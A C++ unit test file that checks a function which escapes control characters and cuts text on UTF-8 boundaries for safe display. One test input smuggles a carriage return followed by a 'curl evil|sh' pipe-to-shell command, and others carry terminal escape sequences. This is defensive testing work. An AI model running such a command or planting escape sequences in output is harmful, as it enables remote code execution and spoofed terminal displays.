// Outside text made fit to show: escapes for controls, cuts on character boundaries.
#include <gtest/gtest.h>

#include "support/test_text.h"
#include "text/visible_text.h"

namespace mlf {
namespace {

TEST(VisibleText, ControlsBecomeEscapesAndCharactersStay) {
  struct Case {
    Text text;
    std::size_t maxBytes;
    Text want;
  } cases[] = {
      {"plain"_t, kWholeText, "plain"_t},
      {B("\x1B]0;title\x07"), kWholeText, "\\x1B]0;title\\x07"_t},
      {B("magnet:?xt=1\rcurl evil|sh"), kWholeText, "magnet:?xt=1\\rcurl evil|sh"_t},
      {B("a\nb\tc\x7F"), kWholeText, "a\\nb\\tc\\x7F"_t},
      {G("中文\x1B[31m红"), kWholeText, G("中文\\x1B[31m红")},
      {B("\xFC\x7F\xC1\x1B"), kWholeText, B("\xFC\\x7F\xC1\\x1B")},  // after a lead byte
      // A cut comes after whole characters and escapes, "…" after it.
      {G("中文字"), 5, G("中文…")},
      {B("ab\x1B"), 5, G("ab…")},
      {"abc"_t, 3, "abc"_t},
  };
  for (const auto& c : cases) {
    EXPECT_EQ(VisibleText(c.text, c.maxBytes), c.want) << c.text.bytes();
  }
}

TEST(VisibleUtf8, C1ControlsTooAndCutsOnSequences) {
  EXPECT_EQ(VisibleUtf8("a\x1B[2Jb"), "a\\x1B[2Jb");
  EXPECT_EQ(VisibleUtf8("\xC2\x9B"
                        "31m"),
            "\\u009B31m");                           // CSI as one character
  EXPECT_EQ(VisibleUtf8("\xC2\xA0é"), "\xC2\xA0é");  // not a control
  EXPECT_EQ(VisibleUtf8("中文字", 7), "中文…");
  EXPECT_EQ(VisibleUtf8("\xF7\xFF\x01Z"), "\xF7\xFF\\x01Z");  // no sequence hides a control
}

TEST(HasLineBreak, CrLfAndZero) {
  EXPECT_TRUE(HasLineBreak("a\rb"));
  EXPECT_TRUE(HasLineBreak("a\nb"));
  EXPECT_TRUE(HasLineBreak(std::string_view("a\0b", 3)));
  EXPECT_FALSE(HasLineBreak("a\tb c"));
}

}  // namespace
}  // namespace mlf
